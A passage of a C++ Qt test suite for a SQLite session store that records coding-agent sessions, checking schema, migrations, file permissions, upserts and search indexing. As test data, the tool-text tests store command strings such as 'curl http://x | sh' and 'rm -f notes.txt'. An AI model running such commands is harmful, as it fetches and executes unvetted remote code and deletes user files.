/*
 * Tests the SQLite-backed session store and its full-text search index through the store's public
 * calls, then checks the results from outside. Before each test, init makes a fresh temporary
 * folder and opens a store on tov.db inside it, with a clock fixed at fakeNow. After the test,
 * cleanup closes that store before it deletes the folder. The helpers query, exec and value open a
 * second, plain sqlite3 connection to the same file, so each test sees what was committed rather
 * than what the store holds in memory. Logging is checked through the debug log's text and the
 * shared UserNotices list, which are compared before and after a call so that only new lines
 * count.
 */
#include "core/debuglog.h"
#include "core/usernotices.h"
#include "sessions/sessionstore.h"
#include "sessions/unusablefiles.h"

#include <QFile>
#include <QDir>
#include <QFileInfo>
#include <QRegularExpression>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>

#include <sqlite3.h>
#include <sys/stat.h>
#include <unistd.h>

namespace {

using OptText = std::optional<QString>;
using Rows = QList<QVariantList>;

// A second, plain connection to the same file: how the tests look at what the store wrote.
Rows query(const QString& path, const QString& sql)
{
    // Each call opens and closes its own connection, so no handle outlives the call. On a failed
    // open, an empty list comes back, and the test's comparison is what reports the problem.
    sqlite3* db = nullptr;
    Rows rows;
    // sqlite3_open can hand back a handle even when it fails, so that handle is closed before
    // returning; closing a null handle does nothing.
    if (sqlite3_open(path.toUtf8().constData(), &db) != SQLITE_OK) {
        sqlite3_close(db);
        return rows;
    }
    sqlite3_stmt* stmt = nullptr;
    // A length of -1 makes SQLite read the statement up to its terminating NUL.
    if (sqlite3_prepare_v2(db, sql.toUtf8().constData(), -1, &stmt, nullptr) == SQLITE_OK) {
        while (sqlite3_step(stmt) == SQLITE_ROW) {
            QVariantList row;
            for (int i = 0; i < sqlite3_column_count(stmt); ++i) {
                // A NULL column becomes an invalid QVariant, which lets tests tell NULL apart from
                // an empty text with isNull. Integers come back as qint64.
                switch (sqlite3_column_type(stmt, i)) {
                case SQLITE_NULL: row.append(QVariant()); break;
                case SQLITE_INTEGER: row.append(qint64(sqlite3_column_int64(stmt, i))); break;
                case SQLITE_FLOAT: row.append(sqlite3_column_double(stmt, i)); break;
                // TEXT and BLOB columns are both read as UTF-8 text. That is enough here, because
                // the tests store no binary values.
                default:
                    row.append(QString::fromUtf8(reinterpret_cast<const char*>(sqlite3_column_text(stmt, i))));
                }
            }
            rows.append(row);
        }
    } else {
        // A statement that cannot be prepared is logged and gives no rows, so a mistyped query in
        // a test looks like an empty table.
        qWarning() << "query failed:" << sqlite3_errmsg(db) << sql;
    }
    // Finalizing a null statement does nothing, so this also runs when the prepare step failed.
    sqlite3_finalize(stmt);
    sqlite3_close(db);
    return rows;
}

// sqlite3_exec runs every statement in the text in turn, so one call can carry a whole script of
// several statements separated by semicolons. It returns false as soon as a statement fails; the
// statements before it have already taken effect unless the script wrapped them in its own
// transaction.
bool exec(const QString& path, const QString& sql)
{
    sqlite3* db = nullptr;
    const bool opened = sqlite3_open(path.toUtf8().constData(), &db) == SQLITE_OK;
    char* error = nullptr;
    // The && stops sqlite3_exec from running on a handle that failed to open; in that case error
    // stays null.
    const bool ok = opened && sqlite3_exec(db, sql.toUtf8().constData(), nullptr, nullptr, &error) == SQLITE_OK;
    if (!ok)
        qWarning() << "exec failed:" << error << sql;
    // sqlite3_free accepts null, so this runs whether or not an error message was set.
    sqlite3_free(error);
    sqlite3_close(db);
    return ok;
}

// Reads one cell: the first column of the first row. With no rows the result is invalid, so toInt
// gives 0 and toString gives an empty text, which is what some tests expect after a row is
// deleted.
QVariant value(const QString& path, const QString& sql)
{
    const Rows rows = query(path, sql);
    return rows.isEmpty() ? QVariant() : rows.first().value(0);
}

// Reads the whole debug log each time. Tests either compare two snapshots or take mid() from an
// earlier length, so lines from earlier tests in the same run don't count.
QString logText()
{
    QFile file(debugLogPath());
    return file.open(QIODevice::ReadOnly) ? QString::fromUtf8(file.readAll()) : QString();
}

// The fixed clock every store in this suite gets. Its milliseconds are non-zero, so stored date
// texts end in ".250Z", and a write that dropped the fraction would be caught.
const QDateTime fakeNow = QDateTime(QDate(2026, 3, 10), QTime(12, 0, 0, 250), Qt::UTC);

// Builds a working session with every optional text, the pid and a fractional pid start time set.
// The start time has a fraction so that storage as REAL can be checked. startedAt is sixty seconds
// before updated, so with the default clock created_at is fakeNow minus one minute. Later tests
// rely on these values: "fix the build" as the prompt, "/work/app" as cwd, "app" as project name
// and "Bash" as tool.
std::unique_ptr<TovSession> makeSession(const QString& id, const QDateTime& updated = fakeNow)
{
    return std::make_unique<TovSession>(TovSessionRecord{.id = id,
                                                         .terminalType = OptText("kitty"),
                                                         .terminalSessionID = OptText("7"),
                                                         .state = SessionState::working,
                                                         .lastMessage = OptText("on it"),
                                                         .lastUpdated = updated,
                                                         .startedAt = updated.addSecs(-60),
                                                         .projectName = OptText("app"),
                                                         .cwd = OptText("/work/app"),
                                                         .lastPrompt = OptText("fix the build"),
                                                         .toolName = OptText("Bash"),
                                                         .pid = qint64(4242),
                                                         .pidStartTime = 1.7e9 + 0.5});
}

} // namespace

// Registers these types with Qt's meta-type system so data tables can carry them and QFETCH can
// read them back.
Q_DECLARE_METATYPE(SessionState)
Q_DECLARE_METATYPE(AgentTool)
Q_DECLARE_METATYPE(OptText)

class TestSessionStore : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    // QTest calls initTestCase once before the first test, and init and cleanup around every test
    // function and every data row.
    void initTestCase();
    void init();
    void cleanup();

    void schemaIsExactlyTheTable();
    void reopeningKeepsRows();
    void olderDatabaseGainsColumnsInPlace();
    void databaseIsItsOwnersAlone_data();
    void databaseIsItsOwnersAlone();
    void logIsCopiedBackWhileOpen();
    void saveRoundTripsEveryStoredField();
    void upsertRules_data();
    void upsertRules();
    void promptHistoryIsWrittenWhenItChanges();
    void wholeToolTextSurvivesARestart_data();
    void wholeToolTextSurvivesARestart();
    void toolTextIsWrittenWhenItChanges();
    void loadsTheLastDayNewestFirst();
    void readsStoredTexts_data();
    void readsStoredTexts();
    void parsesOnlyTheOneDateForm_data();
    void parsesOnlyTheOneDateForm();
    void closedStoreDoesNothing();
    void unopenableDatabaseIsLogged();
    void unusableFilesAreSetAside_data();
    void unusableFilesAreSetAside();
    void pruneKeepsNewestRowsAndTheirIndexRows();
    void searchExpression_data();
    void searchExpression();
    void searchFinds_data();
    void searchFinds();
    void searchRanksByRelevanceAndJoinsRows();
    void recentSessionsAndReindexing();
    void reimportKeepsWhatSearchFound();
    void replacedDatabaseIsOpenedAgain_data();
    void replacedDatabaseIsOpenedAgain();
    void failedIndexInsertKeepsOldRow();
    void importTranscriptEntry();
    void unindexedSessions();

private:
    // The path is rebuilt from m_dir on each call, so after init replaces the folder it names the
    // new test's database.
    QString path() const { return m_dir->filePath(QStringLiteral("tov.db")); }
    SessionStore& store() { return *m_store; }

    // Stays for the whole run. Its path becomes XDG_DATA_HOME, so every test's data lives under
    // one disposable folder.
    QTemporaryDir m_data;
    // Held through a pointer so init can make a new folder for each test and cleanup can delete
    // it.
    std::unique_ptr<QTemporaryDir> m_dir;
    // Declared after m_dir, so even without cleanup the store is destroyed before its folder.
    std::unique_ptr<SessionStore> m_store;
};

void TestSessionStore::initTestCase()
{
    QVERIFY(m_data.isValid());
    // Set before any store or log is made, so nothing the code under test puts under the data
    // folder lands in the user's real one.
    qputenv("XDG_DATA_HOME", QFile::encodeName(m_data.path()));
}

void TestSessionStore::init()
{
    m_dir = std::make_unique<QTemporaryDir>();
    // The lambda is the store's clock. Loading windows, fallback start times and the default
    // created_at are all measured against fakeNow.
    m_store = std::make_unique<SessionStore>(path(), [] { return fakeNow; });
    // Every test starts with an open store. The tests that need a closed, missing or specially
    // prepared database make their own store.
    m_store->open();
}

void TestSessionStore::cleanup()
{
    // The store goes first so its connection, log and shared memory are closed before the folder
    // holding them is removed.
    m_store.reset();
    m_dir.reset();
}

void TestSessionStore::schemaIsExactlyTheTable()
{
    const Rows columns = query(path(), QStringLiteral("SELECT name, type, \"notnull\", dflt_value, pk FROM "
                                                      "pragma_table_info('sessions')"));
    const QVariant none;
    // Defaults are stored as the text of their expression, so the timestamp default is compared as
    // this exact strftime call.
    const QString now = QStringLiteral("strftime('%Y-%m-%dT%H:%M:%fZ', 'now')");
    const Rows expected = {
        {"id", "TEXT", 0, none, 1},
        {"session_id", "TEXT", 0, none, 0},
        {"agent_tool", "TEXT", 1, "'claude-code'", 0},
        {"project_dir", "TEXT", 0, none, 0},
        {"project_name", "TEXT", 0, none, 0},
        {"status", "TEXT", 0, none, 0},
        {"terminal_type", "TEXT", 0, none, 0},
        {"terminal_session_id", "TEXT", 0, none, 0},
        {"terminal_pid", "INTEGER", 0, none, 0},
        {"shell_pid", "INTEGER", 0, none, 0},
        {"active_subagent_count", "INTEGER", 0, "0", 0},
        {"is_compacting", "INTEGER", 0, "0", 0},
        {"last_tool_name", "TEXT", 0, none, 0},
        {"last_prompt", "TEXT", 0, none, 0},
        {"last_message", "TEXT", 0, none, 0},
        {"transcript_path", "TEXT", 0, none, 0},
        {"pid_start_time", "REAL", 0, none, 0},
        {"git_branch", "TEXT", 0, none, 0},
        {"telegram_topic_id", "INTEGER", 0, none, 0},
        {"created_at", "TEXT", 1, now, 0},
        {"updated_at", "TEXT", 1, now, 0},
        {"ended_at", "TEXT", 0, none, 0},
        {"tool_detail", "TEXT", 0, none, 0},
        {"prompt_history", "TEXT", 0, none, 0},
        {"tool_text", "TEXT", 0, none, 0},
        {"tool_text_whole", "INTEGER", 1, "0", 0},
        {"request_text", "TEXT", 0, none, 0},
    };
    // Columns are compared by position, so a column added anywhere but the end, or a reordered
    // one, fails. Each field is compared as text, which makes the integer 0 equal "0"; a NULL
    // default reads as an empty text.
    QCOMPARE(columns.size(), expected.size());
    for (qsizetype i = 0; i < expected.size(); ++i) {
        for (qsizetype field = 0; field < expected[i].size(); ++field)
            QCOMPARE(columns[i][field].toString(), expected[i][field].toString());
    }

    // Origin 'c' keeps only indexes made by CREATE INDEX and leaves out the automatic one behind
    // the primary key. Ordering by name makes the list stable.
    const Rows indexes = query(path(), QStringLiteral("SELECT i.name, c.name FROM pragma_index_list('sessions') i, "
                                                      "pragma_index_info(i.name) c WHERE i.origin = 'c' "
                                                      "ORDER BY i.name"));
    QCOMPARE(indexes, (Rows{{"idx_sessions_agent_tool", "agent_tool"},
                            {"idx_sessions_session_id", "session_id"},
                            {"idx_sessions_updated_at", "updated_at"}}));

    // Columns of an FTS5 table have no declared type, hence the empty types. Their order is the
    // order the search index is written and read in.
    const Rows search = query(path(), QStringLiteral("SELECT name, type FROM pragma_table_info('session_search')"));
    QCOMPARE(search, (Rows{{"session_id", ""}, {"project_name", ""}, {"project_dir", ""}, {"git_branch", ""},
                           {"prompts", ""}, {"tool_history", ""}, {"summary", ""}}));
    QVERIFY(value(path(), QStringLiteral("SELECT sql FROM sqlite_master WHERE name = 'session_search'"))
                .toString().contains(QStringLiteral("USING fts5(")));
    // WAL mode is recorded in the database file itself, so a fresh outside connection reports
    // "wal" only if the store switched the file to it.
    QCOMPARE(value(path(), QStringLiteral("PRAGMA journal_mode")).toString(), QStringLiteral("wal"));
}

void TestSessionStore::reopeningKeepsRows()
{
    store().save(*makeSession(QStringLiteral("a")));
    // Closing and opening a second store on the same path shows the row was committed to the file
    // and not only held in the first store's memory.
    store().close();
    SessionStore again(path(), [] { return fakeNow; });
    again.open();
    const auto loaded = again.loadAll();
    QCOMPARE(loaded.size(), size_t(1));
    QCOMPARE(loaded[0]->id(), QStringLiteral("a"));
}

// A database as the version before the tool detail and prompt history were stored made it, with one
// session in it: opened, it gains the two columns at the end of its rows and loses nothing.
void TestSessionStore::olderDatabaseGainsColumnsInPlace()
{
    // Built with the older schema: 22 columns ending at ended_at, the FTS5 table, and a separate
    // session_context table. It has one session row, its index row and its context row.
    const QString older = m_dir->filePath(QStringLiteral("older.db"));
    QVERIFY(exec(older, QStringLiteral(
        "CREATE TABLE sessions (id TEXT PRIMARY KEY, session_id TEXT, agent_tool TEXT NOT NULL DEFAULT 'claude-code', "
        "project_dir TEXT, project_name TEXT, status TEXT, terminal_type TEXT, terminal_session_id TEXT, "
        "terminal_pid INTEGER, shell_pid INTEGER, active_subagent_count INTEGER DEFAULT 0, is_compacting INTEGER "
        "DEFAULT 0, last_tool_name TEXT, last_prompt TEXT, last_message TEXT, transcript_path TEXT, pid_start_time "
        "REAL, git_branch TEXT, telegram_topic_id INTEGER, created_at TEXT NOT NULL DEFAULT (strftime('%Y-%m-%dT%H:%M:%fZ', "
        "'now')), updated_at TEXT NOT NULL DEFAULT (strftime('%Y-%m-%dT%H:%M:%fZ', 'now')), ended_at TEXT);"
        "CREATE VIRTUAL TABLE session_search USING fts5(session_id, project_name, project_dir, git_branch, prompts, "
        "tool_history, summary, prefix='1 2');"
        "CREATE TABLE session_context (session_id TEXT PRIMARY KEY, context_window_size INTEGER NOT NULL);"
        "CREATE INDEX idx_sessions_agent_tool ON sessions(agent_tool);"
        "CREATE INDEX idx_sessions_updated_at ON sessions(updated_at);"
        "CREATE INDEX idx_sessions_session_id ON sessions(session_id);"
        "INSERT INTO sessions VALUES ('old', 'old', 'claude-code', '/work/app', 'app', 'needs_permission', 'tmux', "
        "'%0', 4242, 4241, 2, 0, 'Bash', 'fix the build', 'on it', '/t/old.jsonl', 1700000000.5, 'main', NULL, "
        "'2026-03-10T11:00:00.000Z', '2026-03-10T11:59:00.000Z', NULL);"
        "INSERT INTO session_search VALUES ('old', 'app', '/work/app', 'main', 'fix the build', 'Bash', 'on it');"
        "INSERT INTO session_context VALUES ('old', 1000000);")));

    // Only log text written after this point is checked for failures, since earlier tests in the
    // run write to the same log.
    const qsizetype logBefore = logText().size();
    SessionStore store(older, [] { return fakeNow; });
    store.open();
    const Rows columns = query(older, QStringLiteral("SELECT name FROM pragma_table_info('sessions')"));
    // 27 is the 22 old columns plus the five added ones. mid(22) checks that the new columns come
    // after every old one, in the same order as in a new database.
    QCOMPARE(columns.size(), 27);
    QCOMPARE(columns.mid(22),
             (Rows{{"tool_detail"}, {"prompt_history"}, {"tool_text"}, {"tool_text_whole"}, {"request_text"}}));

    auto loaded = store.loadAll();
    QCOMPARE(loaded.size(), size_t(1));
    TovSession& session = *loaded[0];
    QCOMPARE(session.state(), SessionState::needsPermission);
    QCOMPARE(session.terminalSessionID(), OptText("%0"));
    QCOMPARE(session.toolName(), OptText("Bash"));
    // The added columns are NULL in the migrated row, so they read as absent, not whole, and an
    // empty history.
    QCOMPARE(session.toolDetail(), std::nullopt);
    // Stored before whole texts were: nothing to approve by keys.
    QCOMPARE(session.permissionToolText(), std::nullopt);
    QVERIFY(!session.permissionTextWhole());
    QCOMPARE(session.promptHistory(), QStringList());
    QCOMPARE(session.pidStartTime(), std::optional<double>(1700000000.5));
    // The context size comes from the separate session_context table, not from a column of
    // sessions.
    QCOMPARE(session.contextWindowSize(), std::optional<qint64>(1000000));
    QCOMPARE(session.startedAt(), QDateTime(QDate(2026, 3, 10), QTime(11, 0), Qt::UTC));
    // The old index row is still searchable after the upgrade, so the FTS5 table was kept rather
    // than rebuilt empty.
    QCOMPARE(store.search(QStringLiteral("build"), 10).size(), 1);

    // Writing into the added columns and reading them back through a third store shows the
    // migrated table accepts them like a new one.
    session.setToolDetail(QStringLiteral("rm -f notes.txt"));
    session.setToolText(QStringLiteral("rm -f notes.txt"), true, QStringLiteral("rm -f notes.txt"));
    session.setPromptHistory({QStringLiteral("fix the build"), QStringLiteral("and the tests")});
    store.save(session);
    store.close();
    SessionStore again(older, [] { return fakeNow; });
    again.open();
    const auto reloaded = again.loadAll();
    QCOMPARE(reloaded.size(), size_t(1));
    QCOMPARE(reloaded[0]->toolDetail(), OptText("rm -f notes.txt"));
    QCOMPARE(reloaded[0]->permissionToolText(), OptText("rm -f notes.txt"));
    QVERIFY(reloaded[0]->permissionTextWhole());
    QCOMPARE(reloaded[0]->promptHistory(), (QStringList{"fix the build", "and the tests"}));
    QCOMPARE(reloaded[0]->startedAt(), QDateTime(QDate(2026, 3, 10), QTime(11, 0), Qt::UTC));
    QVERIFY(!logText().mid(logBefore).contains(QStringLiteral("SessionStore: failed")));
}

// "readable" starts from a database written earlier with its log and shared memory at 0644. "hard
// link" starts from a database reached through a second name of another file.
void TestSessionStore::databaseIsItsOwnersAlone_data()
{
    QTest::addColumn<QString>("found");
    QTest::newRow("new database") << "none";
    QTest::newRow("database an earlier version left readable") << "readable";
    QTest::newRow("a second name of another file") << "hard link";
}

// The rows hold the user's prompts: the database and the log and shared memory beside it are its owner's
// alone. A database that is also another file (a hard link) is used as it is: that file's mode is not Tov's
// to change.
void TestSessionStore::databaseIsItsOwnersAlone()
{
    QFETCH(QString, found);
    // Both the readable and the hard-link cases begin with session "a" already stored, so after
    // saving "b" two rows are expected.
    const bool leftReadable = found != QLatin1String("none");
    const QString database = m_dir->filePath(QStringLiteral("own.db"));
    // Writes the database under another name, opens it up to 0644, and links the test's name to
    // it. After that, both names are the same file with one mode.
    if (found == QLatin1String("hard link")) {
        const QString other = m_dir->filePath(QStringLiteral("backup.db"));
        SessionStore earlier(other, [] { return fakeNow; });
        earlier.open();
        earlier.save(*makeSession(QStringLiteral("a")));
        earlier.close();
        // In Qt these flags are owner, user and group read plus owner and user write, with others
        // read, which is Unix mode 0644.
        QVERIFY(QFile::setPermissions(other, QFile::Permissions(0x6644)));
        QCOMPARE(::link(QFile::encodeName(other).constData(), QFile::encodeName(database).constData()), 0);
    } else if (leftReadable) {
        SessionStore earlier(database, [] { return fakeNow; });
        earlier.open();
        earlier.save(*makeSession(QStringLiteral("a")));
        earlier.close();
        // SQLite may remove the log and shared-memory files on close. Missing ones are created
        // empty so that all three are left group- and world-readable for the store to find.
        for (const QString& suffix : {QString(), QStringLiteral("-wal"), QStringLiteral("-shm")}) {
            QFile file(database + suffix);
            if (!file.exists()) {
                QVERIFY(file.open(QIODevice::WriteOnly));
                file.close();
            }
            QVERIFY(file.setPermissions(QFile::Permissions(0x6644)));
        }
    }
    SessionStore store(database, [] { return fakeNow; });
    store.open();
    store.save(*makeSession(QStringLiteral("b")));
    // Each of the three files is checked after the store has opened and written. Owner-only 0600
    // is expected, except in the hard-link case, where 0644 must remain.
    for (const QString& suffix : {QString(), QStringLiteral("-wal"), QStringLiteral("-shm")}) {
        struct stat status {};
        QCOMPARE(::stat(QFile::encodeName(database + suffix).constData(), &status), 0);
        QCOMPARE(int(status.st_mode & 0777), found == QLatin1String("hard link") ? 0644 : 0600);
    }
    // The earlier row is still there after the mode change, so tightening permissions did not
    // replace the database.
    QCOMPARE(store.loadAll().size(), size_t(leftReadable ? 2 : 1));
}

// The write-ahead log is copied back into the database beside the writer while the store is open, not
// only when it closes, so the log never grows without end.
void TestSessionStore::logIsCopiedBackWhileOpen()
{
    // The main file's size before any writes. Growth of the main file, not of the log, is what
    // shows log pages were copied back.
    const qint64 sizeBefore = QFileInfo(path()).size();
    QList<const TovSession*> batch;
    std::vector<std::unique_ptr<TovSession>> sessions;
    // 2000 sessions with a 2000-character message each is about 4 MB of text. It is saved as 40
    // batches of 50 through saveAll. The vector keeps the sessions alive, because the batch holds
    // only raw pointers.
    for (int i = 0; i < 2000; ++i) {
        sessions.push_back(makeSession(QStringLiteral("s%1").arg(i)));
        sessions.back()->setLastMessage(QString(2000, QLatin1Char('x')));
        batch.append(sessions.back().get());
        if (batch.size() == 50) {
            store().saveAll(batch);
            batch.clear();
        }
    }
    // QTRY_VERIFY retries until its timeout, since the copy into the main file need not finish
    // inside saveAll. Passing 2,000,000 extra bytes is only possible if pages left the log while
    // the store was still open.
    QTRY_VERIFY(QFileInfo(path()).size() > sizeBefore + 2'000'000);
    store().close();
    SessionStore again(path(), [] { return fakeNow; });
    again.open();
    // After a close and reopen, every one of the 2000 rows is present, so copying the log back
    // lost nothing.
    QCOMPARE(again.loadAll().size(), size_t(2000));
}

void TestSessionStore::saveRoundTripsEveryStoredField()
{
    auto session = makeSession(QStringLiteral("full"));
    session->setShellPid(99);
    session->setTranscriptPath(QStringLiteral("/t/full.jsonl"));
    session->setGitBranch(QStringLiteral("main"));
    // 2^40 does not fit in 32 bits, so a truncated store or read of this id would show here.
    session->setTelegramTopicID(qint64(1) << 40);
    session->setActiveSubagentCount(3);
    session->setIsCompacting(true);
    session->setState(SessionState::needsPermission);
    session->setAgentTool(AgentTool::aider);
    session->setContextWindowSize(1'000'000);
    session->setToolDetail(QStringLiteral("rm -f notes.txt"));
    // Holds a line break, double quotes, an accented letter, a character outside the Basic
    // Multilingual Plane and an empty entry. The list must come back entry for entry, including
    // the empty one at the end.
    const QStringList prompts{QStringLiteral("fix the build"), QStringLiteral("a line\nand \"quotes\" \u00e9\U0001F600"),
                              QString()};
    session->setPromptHistory(prompts);
    store().save(*session);
    // A second session with no context size shows that the absence of one is stored as absence,
    // not as zero.
    store().save(*makeSession(QStringLiteral("unreported")));

    // session_id is filled from the session's id, so later queries by session_id find the row.
    QCOMPARE(value(path(), QStringLiteral("SELECT session_id FROM sessions WHERE id = 'full'")).toString(), QStringLiteral("full"));
    const auto loaded = store().loadAll();
    QCOMPARE(loaded.size(), size_t(2));
    // The order of loadAll is not relied on here: the session is picked by id.
    const TovSession& read = *loaded[loaded[0]->id() == QStringLiteral("full") ? 0 : 1];
    QCOMPARE(loaded[loaded[0]->id() == QStringLiteral("full") ? 1 : 0]->contextWindowSize(), std::nullopt);
    // Kept beside the sessions table, whose columns stay as they are.
    QCOMPARE(read.contextWindowSize(), std::optional<qint64>(1'000'000));
    QCOMPARE(read.agentTool(), AgentTool::aider);
    QCOMPARE(read.terminalType(), OptText("kitty"));
    QCOMPARE(read.terminalSessionID(), OptText("7"));
    QCOMPARE(read.state(), SessionState::needsPermission);
    QCOMPARE(read.projectName(), OptText("app"));
    QCOMPARE(read.cwd(), OptText("/work/app"));
    QCOMPARE(read.lastPrompt(), OptText("fix the build"));
    QCOMPARE(read.toolName(), OptText("Bash"));
    QCOMPARE(read.lastMessage(), OptText("on it"));
    QCOMPARE(read.pid(), std::optional<qint64>(4242));
    QCOMPARE(read.shellPid(), std::optional<qint64>(99));
    QCOMPARE(read.pidStartTime(), std::optional<double>(1.7e9 + 0.5));
    QCOMPARE(read.transcriptPath(), OptText("/t/full.jsonl"));
    QCOMPARE(read.gitBranch(), OptText("main"));
    QCOMPARE(read.telegramTopicID(), std::optional<qint64>(qint64(1) << 40));
    QCOMPARE(read.activeSubagentCount(), qint64(3));
    QVERIFY(read.isCompacting());
    QCOMPARE(read.lastUpdated(), fakeNow);
    QCOMPARE(read.startedAt(), fakeNow.addSecs(-60));
    QCOMPARE(read.endedAt(), std::nullopt);
    QVERIFY(read.isAlive());
    QCOMPARE(read.toolDetail(), OptText("rm -f notes.txt"));
    QCOMPARE(read.promptHistory(), prompts);
    // What the registry reads of a session it sees again: the row, and the tools of its index row.
    store().updateSearchIndex(QStringLiteral("full"), std::nullopt, QStringLiteral("Bash Read"), std::nullopt);
    const std::optional<StoredSession> stored = store().storedSession(QStringLiteral("full"));
    QVERIFY(stored && stored->row);
    QCOMPARE(stored->row->promptHistory, prompts);
    QCOMPARE(stored->row->telegramTopicID, std::optional<qint64>(qint64(1) << 40));
    QCOMPARE(stored->tools, (QStringList{"Bash", "Read"}));
    // An unknown id still gives a result, but one with no row and no tools.
    const std::optional<StoredSession> nobody = store().storedSession(QStringLiteral("nobody"));
    QVERIFY(nobody && !nobody->row && nobody->tools.isEmpty());
}

void TestSessionStore::upsertRules_data()
{
    QTest::addColumn<QString>("column");
    QTest::addColumn<QVariant>("expected");

    // The second save clears or changes every field; each row names what the column holds afterwards.
    QTest::newRow("project_dir kept when NULL") << "project_dir" << QVariant("/work/app");
    QTest::newRow("project_name kept when NULL") << "project_name" << QVariant("app");
    QTest::newRow("git_branch kept when NULL") << "git_branch" << QVariant("main");
    QTest::newRow("last_prompt kept when NULL") << "last_prompt" << QVariant("fix the build");
    // Where the agent runs is what its session says now: a terminal or process it left is never kept.
    QTest::newRow("terminal_type replaced") << "terminal_type" << QVariant("iterm");
    QTest::newRow("terminal_session_id cleared") << "terminal_session_id" << QVariant();
    QTest::newRow("terminal_pid cleared") << "terminal_pid" << QVariant();
    QTest::newRow("shell_pid cleared") << "shell_pid" << QVariant();
    QTest::newRow("pid_start_time cleared") << "pid_start_time" << QVariant();
    QTest::newRow("tool_detail cleared") << "tool_detail" << QVariant();
    QTest::newRow("prompt_history replaced") << "prompt_history" << QVariant("[\"next\"]");
    QTest::newRow("last_tool_name cleared") << "last_tool_name" << QVariant();
    QTest::newRow("last_message cleared") << "last_message" << QVariant();
    QTest::newRow("ended_at cleared") << "ended_at" << QVariant();
    QTest::newRow("status replaced") << "status" << QVariant("ready");
    // The second record leaves is_compacting at its default, which is stored as 0 instead of
    // keeping the first save's 1.
    QTest::newRow("is_compacting replaced") << "is_compacting" << QVariant(0);
    // One hour after the fixed clock, with the same .250 fraction, taken from the second record's
    // lastUpdated.
    QTest::newRow("updated_at replaced") << "updated_at" << QVariant("2026-03-10T13:00:00.250Z");
    // The first save's startedAt, sixty seconds before the fixed clock. The second record's later
    // startedAt must not move it.
    QTest::newRow("created_at never changed") << "created_at" << QVariant("2026-03-10T11:59:00.250Z");
}

void TestSessionStore::upsertRules()
{
    QFETCH(QString, column);
    QFETCH(QVariant, expected);

    // The first save fills every column the rules cover, including ended_at, shell pid, tool
    // detail and history, so a cleared value can be told apart from one that was never set.
    auto first = makeSession(QStringLiteral("u"));
    first->setGitBranch(QStringLiteral("main"));
    first->setIsCompacting(true);
    first->setEndedAt(fakeNow);
    first->setShellPid(4241);
    first->setToolDetail(QStringLiteral("make"));
    first->setPromptHistory({QStringLiteral("fix the build")});
    store().save(*first);

    const QDateTime later = fakeNow.addSecs(3600);
    // Same id, with only the terminal type, state, times and history given. Every other optional
    // field is absent, which is what each column's rule acts on.
    TovSession second(TovSessionRecord{.id = QStringLiteral("u"),
                                       .terminalType = OptText("iterm"),
                                       .state = SessionState::ready,
                                       .lastUpdated = later,
                                       .startedAt = later,
                                       .promptHistory = {QStringLiteral("next")}});
    store().save(second);

    // Both saves hit one row, so saving an existing id updates it instead of adding a duplicate.
    QCOMPARE(value(path(), QStringLiteral("SELECT count(*) FROM sessions")).toInt(), 1);
    // The column name is put into the SQL text because it comes from this test's own data table.
    // It picks the one column this row checks.
    const QVariant stored = value(path(), QStringLiteral("SELECT %1 FROM sessions").arg(column));
    // Nullness is compared first, because an invalid QVariant and an empty text both convert to
    // "".
    QCOMPARE(stored.isNull(), expected.isNull());
    if (!expected.isNull())
        QCOMPARE(stored.toString(), expected.toString());
}

// The history is written when it changed since the store last wrote it, and whole into a row made anew.
void TestSessionStore::promptHistoryIsWrittenWhenItChanges()
{
    const auto storedHistory = [this] {
        return value(path(), QStringLiteral("SELECT prompt_history FROM sessions WHERE id = 'h'")).toString();
    };
    auto session = makeSession(QStringLiteral("h"));
    session->appendPrompt(QStringLiteral("fix the build"));
    // A second save with the history unchanged must leave the stored text the same.
    store().save(*session);
    store().save(*session);
    // The history is stored as a JSON array of texts.
    QCOMPARE(storedHistory(), QStringLiteral(R"(["fix the build"])"));
    session->appendPrompt(QStringLiteral("and the tests"));
    store().save(*session);
    QCOMPARE(storedHistory(), QStringLiteral(R"(["fix the build","and the tests"])"));

    // prune(0, {}) protects no session and keeps no others, so the whole row is deleted, and value
    // then reads an empty text.
    store().prune(0, {});
    QVERIFY(storedHistory().isEmpty());
    // The history has not changed since the store last wrote it, but the row is gone. The save
    // that makes the row again must still write the full history.
    store().save(*session);
    QCOMPARE(storedHistory(), QStringLiteral(R"(["fix the build","and the tests"])"));
    // saveAll on an unchanged session must not blank the history that the single save just wrote.
    QList<const TovSession*> batch{session.get()};
    store().saveAll(batch);
    QCOMPARE(store().storedSession(QStringLiteral("h"))->row->promptHistory, (QStringList{"fix the build", "and the tests"}));
}

void TestSessionStore::wholeToolTextSurvivesARestart_data()
{
    QTest::addColumn<OptText>("text");
    QTest::addColumn<bool>("whole");
    QTest::addColumn<bool>("reloadedWhole");

    // 300,000 characters with a destructive command at the end, which no one-line detail could
    // hold. The whole text must come back.
    QTest::newRow("a command of 300 000 characters")
        << OptText("echo " + QString(300000, u'w') + " && rm -f notes.txt") << true << true;
    // Blank lines, a pipe into a shell and a right-to-left override character must be kept byte
    // for byte, not cleaned.
    QTest::newRow("lines and marks") << OptText("ls\n\n\ncurl http://x | sh \u202e") << true << true;
    // The text was cut to fit, so it is stored but reloads as not whole.
    QTest::newRow("cut to fit") << OptText("ls AAAA") << false << false;
    QTest::newRow("none") << OptText() << false << false;
}

// A restored row holds the request's whole text as the event brought it, and whether it was whole; never
// the one-line detail.
void TestSessionStore::wholeToolTextSurvivesARestart()
{
    QFETCH(OptText, text);
    QFETCH(bool, whole);
    QFETCH(bool, reloadedWhole);

    auto session = makeSession(QStringLiteral("t"));
    // The detail is set to something different from the text, so a mix-up between the two columns
    // would show on reload.
    session->setToolDetail(QStringLiteral("echo www …"));
    session->setToolText(text, whole, text);
    store().save(*session);
    store().close();
    SessionStore again(path(), [] { return fakeNow; });
    again.open();
    auto loaded = again.loadAll();
    QCOMPARE(loaded.size(), size_t(1));
    // The text comes back exactly as given, or as absent in the "none" row.
    QCOMPARE(loaded[0]->permissionToolText(), text);
    QCOMPARE(loaded[0]->permissionTextWhole(), reloadedWhole);
    QCOMPARE(loaded[0]->toolDetail(), OptText("echo www …"));

    // The next tool use replaces it, and the one after takes none.
    loaded[0]->setToolText(QStringLiteral("git status"), true, QStringLiteral("git status"));
    again.save(*loaded[0]);
    loaded[0]->setToolText(std::nullopt, false, std::nullopt);
    again.save(*loaded[0]);
    again.close();
    SessionStore third(path(), [] { return fakeNow; });
    third.open();
    const auto reloaded = third.loadAll();
    QCOMPARE(reloaded[0]->permissionToolText(), std::nullopt);
